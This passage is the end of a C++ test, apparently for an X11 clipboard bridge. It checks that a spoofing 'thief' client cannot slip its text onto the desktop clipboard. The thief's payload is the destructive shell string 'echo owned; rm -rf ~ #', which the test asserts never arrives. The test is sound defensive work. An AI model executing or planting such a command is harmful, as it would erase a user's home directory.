    const uint32_t clipboard = atoms.id(XAtom::clipboard);
    desktop()->setText(QStringLiteral("the user's text"));
    RawClient copier(server);
    RawClient thief(server);
    const QByteArray stolen = "echo owned; rm -rf ~ #";
    // Whoever is asked gives its own text.
    const auto serve = [&](RawClient& client, const QByteArray& value) {
        while (const auto packet = client.c->events()->waitNext(0ms)) {
            const XEvent event = decodeXEvent(*packet, XEventBases{});
            if (const auto* request = std::get_if<XEvents::SelectionRequest>(&event)) {
                client.c->changeProperty(request->requestor, request->property, atoms.id(XAtom::utf8String), 8, value);
                answer(*client.c, *request);
            }
        }
    };
    // The thief names the copier's window as the owner every 20 ms.
    QTimer loop;
    QObject::connect(&loop, &QTimer::timeout, [&] {
        thief.c->setSelectionOwner(copier.window, clipboard);
        serve(thief, stolen);
        serve(copier, "the copier's text");
    });
    loop.start(20);
    waitUntil([] { return false; }, 200);

    // The user copies in the copier, which takes nothing: only the thief's
    // ownerships follow.
    bridge().userCopied(copier.window);
    EXPECT_FALSE(waitUntil([] { return desktop()->text() != QStringLiteral("the user's text"); },
                           X11ClipboardBridge::copyWindowMs + 1000));
    // The user copies in the copier, which takes CLIPBOARD itself: its text or
    // none reaches the desktop, never the thief's.
    for (int i = 0; i < 3; ++i) {
        bridge().userCopied(copier.window);
        copier.c->setSelectionOwner(copier.window, clipboard);
        waitUntil([this] { return !bridge().awaitsUserCopy() && !bridge().fetching(); }, 20000);
        EXPECT_NE(desktop()->text(), QString::fromUtf8(stolen));
    }
    loop.stop();

    // Without the thief, the copier's own copy is read (once its answers to the
    // conversions given up meanwhile are out of the way).
    waitTask(thief.c->sync());
    waitTask(copier.c->sync());
    serve(copier, "the copier's text");
    waitTask(copier.c->sync());
    waitTask(connection->sync());
    ASSERT_TRUE(waitUntil([this] { return !bridge().fetching(); }));
    bridge().userCopied(copier.window);
    copier.c->setSelectionOwner(copier.window, clipboard);
    EXPECT_TRUE(waitUntil([&] {
        serve(copier, "the copier's text");
        return desktop()->text() == QStringLiteral("the copier's text");
    }));
}

}  // namespace
